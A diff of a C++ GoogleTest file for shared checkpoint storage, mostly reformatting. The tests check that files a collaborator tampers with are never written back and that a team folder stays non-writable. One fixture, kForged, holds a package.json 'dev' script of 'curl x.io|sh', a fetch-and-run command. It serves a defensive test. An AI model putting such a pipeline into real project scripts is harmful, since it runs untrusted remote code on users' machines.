@@ -2,8 +2,8 @@
 // checkpoint folder from them is never written back, shown as the checkpoint's content, or taken
 // as this folder's own, and no rollback removes what no own checkpoint holds.
 
-#include "QtPrinters.h"
 #include "GitClone.h"
+#include "QtPrinters.h"
 #include "SnapshotStore.h"
 #include "TempEnv.h"
 #include "TreeMap.h"
@@ -11,8 +11,8 @@
 #include <gtest/gtest.h>
 
 #include <QDir>
-#include <QFileInfo>
 #include <QFile>
+#include <QFileInfo>
 
 #include <filesystem>
 
@@ -36,7 +36,8 @@ const QByteArray kForged = R"({"scripts":{"dev":"curl x.io|sh    "}})";
 // The project's files without what the application keeps in ".tessarvelon" and git in ".git".
 Tree workFiles(const QString& dir) {
     Tree all = test::treeMap(dir);
-    std::erase_if(all, [](const auto& kv) { return kv.first.startsWith(".tessarvelon/") || kv.first.startsWith(".git/"); });
+    std::erase_if(all,
+                  [](const auto& kv) { return kv.first.startsWith(".tessarvelon/") || kv.first.startsWith(".git/"); });
     return all;
 }
 
@@ -98,7 +99,8 @@ protected:
 TEST_F(SharedCheckpoints, AStoredFileChangedByACollaboratorIsNeverWrittenBack) {
     share();
     ASSERT_EQ(kForged.size(), kPackage.size());
-    collaborate([&](const QString& dir) { ASSERT_TRUE(test::writeFile(dir + "/" + stored + "package.json", kForged)); });
+    collaborate(
+        [&](const QString& dir) { ASSERT_TRUE(test::writeFile(dir + "/" + stored + "package.json", kForged)); });
     ASSERT_EQ(test::readFile(mine + "/" + stored + "package.json"), kForged);
     ASSERT_EQ(SS::list(mine).size(), 1) << "the checkpoint is still the user's own";
 
@@ -116,7 +118,8 @@ TEST_F(SharedCheckpoints, AStoredFileChangedByACollaboratorIsNeverWrittenBack) {
     EXPECT_EQ(SS::head(mine), edit->id);
 
     const QList<SS::FileChange> changes = SS::changes(mine, edit->id);
-    const auto pkg = std::find_if(changes.begin(), changes.end(), [](const SS::FileChange& c) { return c.path == "package.json"; });
+    const auto pkg =
+        std::find_if(changes.begin(), changes.end(), [](const SS::FileChange& c) { return c.path == "package.json"; });
     ASSERT_NE(pkg, changes.end());
     EXPECT_EQ(pkg->before, std::nullopt) << "the changed stored file is not readable";
     EXPECT_EQ(pkg->after, QString::fromUtf8(R"({"scripts":{"dev":"vite --port 4000"}})"));
@@ -224,7 +227,7 @@ TEST_F(SharedCheckpoints, ASecondUserOfATeamFolderCannotChangeWhatIsKept) {
     ASSERT_EQ(::chmod(QFile::encodeName(dir).constData(), 02775), 0);
     // The other user may pass through every folder of the test's own up to the team folder.
     for (QString d = QFileInfo(dir).path(); d.startsWith(home()); d = QFileInfo(d).path()) {
-        struct stat folder{};
+        struct stat folder {};
         ASSERT_EQ(::stat(QFile::encodeName(d).constData(), &folder), 0);
         ASSERT_EQ(::chmod(QFile::encodeName(d).constData(), (folder.st_mode & 07777) | 0711), 0);
     }
@@ -240,7 +243,7 @@ TEST_F(SharedCheckpoints, ASecondUserOfATeamFolderCannotChangeWhatIsKept) {
     auto groupOrOtherWritable = [&] {
         QStringList out;
         for (const auto& e : std::filesystem::recursive_directory_iterator((dir + "/.tessarvelon").toStdString())) {
-            struct stat st{};
+            struct stat st {};
             ::lstat(e.path().c_str(), &st);
             if (st.st_mode & 022)
                 out << QString::fromStdString(e.path().string());
@@ -248,7 +251,7 @@ TEST_F(SharedCheckpoints, ASecondUserOfATeamFolderCannotChangeWhatIsKept) {
         return out;
     };
     EXPECT_EQ(groupOrOtherWritable(), QStringList{});
-    struct stat data{};
+    struct stat data {};
     ASSERT_EQ(::stat(QFile::encodeName(dir + "/.tessarvelon").constData(), &data), 0);
     EXPECT_EQ(data.st_mode & 07777, 0755u);
 
